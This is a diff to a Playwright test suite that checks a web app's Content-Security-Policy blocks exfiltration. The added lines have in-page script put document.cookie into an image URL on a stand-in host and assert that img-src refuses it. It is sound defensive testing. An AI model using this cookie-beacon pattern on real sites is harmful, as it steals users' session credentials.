@@ -77,6 +77,15 @@ describe("the app under its Content-Security-Policy", () => {
     const page = await context.newPage();
     const messages: ConsoleMessage[] = [];
     page.on("console", (message) => messages.push(message));
+    // Any https host answers here: a picture's address that the policy let through would reach it.
+    const pictured: string[] = [];
+    await page.route("https://pictures.example.org/**", (route) => {
+      pictured.push(route.request().url());
+      return route.fulfill({
+        contentType: "image/svg+xml",
+        body: "<svg xmlns='http://www.w3.org/2000/svg'/>",
+      });
+    });
     await page.goto(app.url);
     await page.getByRole("button", { name: /Continue as guest/ }).waitFor();
     site.received.length = 0;
@@ -105,15 +114,23 @@ describe("the app under its Content-Security-Policy", () => {
         method: "post",
         action: `${foreign}/form`,
       });
+      // What the script read, put into the address of a picture of an https host of its own.
+      const picture = await new Promise<string>((resolve) => {
+        const image = new Image();
+        image.onload = () => resolve("loaded");
+        image.onerror = () => resolve("refused");
+        image.src = `https://pictures.example.org/pixel.svg?session=${encodeURIComponent(document.cookie)}`;
+      });
       document.body.append(form);
       form.submit();
-      return { fetched, sheet };
+      return { fetched, sheet, picture };
     }, site.origin);
 
-    expect(attempts).toEqual({ fetched: "refused", sheet: "refused" });
+    expect(attempts).toEqual({ fetched: "refused", sheet: "refused", picture: "refused" });
     await expect
       .poll(() => refusals(messages))
-      .toEqual(expect.arrayContaining(["connect-src", "style-src", "form-action"]));
+      .toEqual(expect.arrayContaining(["connect-src", "style-src", "img-src", "form-action"]));
+    expect(pictured).toEqual([]);
     // The page stayed the app's, and nothing reached the other origin.
     expect(new URL(page.url()).origin).toBe(new URL(app.url).origin);
     expect(site.received).toEqual([]);
